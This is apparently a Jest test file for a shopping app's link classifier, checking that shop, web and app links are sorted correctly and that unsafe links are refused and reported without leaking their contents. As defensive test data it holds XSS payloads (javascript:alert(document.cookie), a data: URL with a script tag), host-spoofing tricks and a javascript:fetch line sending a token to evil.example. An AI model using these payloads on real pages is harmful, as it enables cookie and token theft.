import { BASE_URL } from '@/core/config/urls';
import { crashReporterDouble } from '@/core/platform/crashReporter/double';
import { describeEachUrlRuntime } from '@/core/testing/urlRuntimes';

import { classifyLink, reportRefusedLink, shopPageAddress, type LinkTarget } from './linkTarget';

const shop = (path: string) => `${BASE_URL}${path}`;
/** The shop's host with another domain after it, on the same port. */
const LOOK_ALIKE = BASE_URL.replace(/(:\d+)?$/, '.evil.example$1');

beforeEach(() => {
  crashReporterDouble.reset();
  jest.spyOn(console, 'error').mockImplementation(() => undefined);
});

afterEach(() => jest.restoreAllMocks());

describeEachUrlRuntime('classifyLink', () => {
  it.each<[string, unknown, LinkTarget]>([
    ['a shop path', '/Garantia/', { kind: 'shop', url: shop('/Garantia/') }],
    ['a full shop address', shop('/Garantia/?a=1'), { kind: 'shop', url: shop('/Garantia/?a=1') }],
    ['the shop origin without a path', BASE_URL, { kind: 'shop', url: shop('/') }],
    ['a shop address with blanks around it', ` ${shop('/x')}\n`, { kind: 'shop', url: shop('/x') }],
    [
      'another site',
      'https://www.example.org/guia',
      { kind: 'web', url: 'https://www.example.org/guia' },
    ],
    ['a look-alike host', `${LOOK_ALIKE}/x`, { kind: 'web', url: `${LOOK_ALIKE}/x` }],
    [
      'a user part before another host',
      `${BASE_URL}@evil.example/x`,
      { kind: 'web', url: `${BASE_URL}@evil.example/x` },
    ],
    [
      'a scheme-relative address: a host, read as https',
      '//evil.example/Garantia/',
      { kind: 'web', url: 'https://evil.example/Garantia/' },
    ],
    [
      'a scheme-relative address written with a backslash',
      '/\\evil.example/x',
      { kind: 'web', url: 'https://evil.example/x' },
    ],
    [
      'an app link',
      'quelvora://product/eac2fee9d3c8c',
      { kind: 'app', path: 'product/eac2fee9d3c8c' },
    ],
    ['an app link in capitals', 'QUELVORA://basket', { kind: 'app', path: 'basket' }],
    ['javascript', 'javascript:alert(document.cookie)', refusedScheme('javascript')],
    ['javascript in mixed case', 'JaVaScRiPt:alert(1)', refusedScheme('javascript')],
    ['javascript after blanks', '  javascript:alert(1)', refusedScheme('javascript')],
    ['a data address', 'data:text/html,<script>alert(1)</script>', refusedScheme('data')],
    ['an Android intent', 'intent://scan/#Intent;scheme=zxing;end', refusedScheme('intent')],
    ['a file', 'file:///data/data/mx.quelvora.app/shared_prefs/x.xml', refusedScheme('file')],
    ['a store link', 'market://details?id=com.evil', refusedScheme('market')],
    ['an ftp address', 'ftp://files.example.org/x', refusedScheme('ftp')],
    ['mail, by default', 'mailto:contacto@quelvora.mx', refusedScheme('mailto')],
    ['a phone number, by default', 'tel:3341605700', refusedScheme('tel')],
    ['the app scheme without its slashes', 'quelvora:product/1', refusedScheme('quelvora')],
    ['a tab inside the scheme', 'java\tscript:alert(1)', notAnAddress()],
    ['plain text', 'no es un enlace', notAnAddress()],
    ['an empty text', '', notAnAddress()],
    ['a number', 42, notAnAddress()],
    ['an http address without a host', 'https:///x', notAnAddress()],
  ])('%s', (_, link, expected) => {
    expect(classifyLink(link)).toEqual(expected);
  });

  it.each([
    ['mailto:contacto@quelvora.mx', { kind: 'contact', url: 'mailto:contacto@quelvora.mx' }],
    ['tel:3341605700', { kind: 'contact', url: 'tel:3341605700' }],
    ['javascript:alert(1)', refusedScheme('javascript')],
  ])('with contact links allowed, %s', (link, expected) => {
    expect(classifyLink(link, { allowContact: true })).toEqual(expected);
  });
});

describeEachUrlRuntime('shopPageAddress', () => {
  it.each<[string, unknown, string | undefined]>([
    ['a page of the shop', shop('/Garantia/'), shop('/Garantia/')],
    ['another site', 'https://evil.example/Garantia/', undefined],
    ['a shop path without the origin', '/Garantia/', undefined],
    ['a scheme-relative address', '//evil.example/', undefined],
    ['javascript', 'javascript:alert(1)', undefined],
    ['a data address', 'data:text/html,hola', undefined],
    ['an app link', 'quelvora://cms-viewer/x', undefined],
    ['nothing', undefined, undefined],
  ])('%s', (_, url, expected) => {
    expect(shopPageAddress(url)).toBe(expected);
  });
});

describe('reportRefusedLink', () => {
  it('reports where and why, with the scheme and nothing of the rest of the link', () => {
    reportRefusedLink('useQvLinkTo', 'javascript:fetch("https://evil.example/?t="+token)');
    reportRefusedLink('useQvLinkTo', 'no es un enlace ?qvcode=JR5930');

    const reports = JSON.stringify(crashReporterDouble.callsOf('captureException'));
    expect(crashReporterDouble.callsOf('captureException')).toHaveLength(2);
    expect(reports).toContain(
      'Error is comming from useQvLinkTo: refused a link with the scheme \\"javascript\\"',
    );
    expect(reports).toContain('Error is comming from useQvLinkTo: refused a link that is not');
    expect(reports).not.toContain('evil.example');
    expect(reports).not.toContain('JR5930');
  });
});

function refusedScheme(scheme: string): LinkTarget {
  return { kind: 'refused', reason: 'scheme', scheme };
}

function notAnAddress(): LinkTarget {
  return { kind: 'refused', reason: 'not-an-address' };
}
